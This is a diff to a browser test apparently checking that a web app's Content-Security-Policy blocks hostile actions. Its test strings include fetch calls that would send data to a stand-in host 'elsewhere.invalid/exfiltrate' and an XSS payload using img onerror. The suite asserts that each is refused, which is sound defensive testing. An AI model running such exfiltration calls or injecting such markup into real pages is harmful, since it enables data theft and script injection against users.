@@ -36,6 +36,8 @@ const attempts = {
     return window.ranInline ? 'ran' : 'refused';
   })()`,
   requestElsewhere: `fetch('https://elsewhere.invalid/exfiltrate').then(() => 'sent', (error) => error.name)`,
+  // The verify page asks the RPCs its reader names, over https or to this machine; nothing else.
+  requestInTheClear: `fetch('http://elsewhere.invalid/exfiltrate').then(() => 'sent', (error) => error.name)`,
   markup: `(() => {
     try {
       document.createElement('div').innerHTML = '<img src=x onerror=alert(1)>';
@@ -80,10 +82,11 @@ describeInBrowser('the web build under its Content-Security-Policy', () => {
 
     expect(await attempt(page, 'markup')).toBe('TypeError');
     expect(await attempt(page, 'inlineScript')).toBe('TypeError');
-    expect(await attempt(page, 'requestElsewhere')).toBe('TypeError');
+    expect(await attempt(page, 'requestInTheClear')).toBe('TypeError');
     const [report] = await reported(session, 'require-trusted-types-for');
     expect(report['document-uri']).toBe(`${session.appUrl}/verify`);
-    await reported(session, 'connect-src');
+    const [request] = await reported(session, 'connect-src');
+    expect(request['blocked-uri']).toBe('http://elsewhere.invalid/exfiltrate');
     taken(session);
   });
 
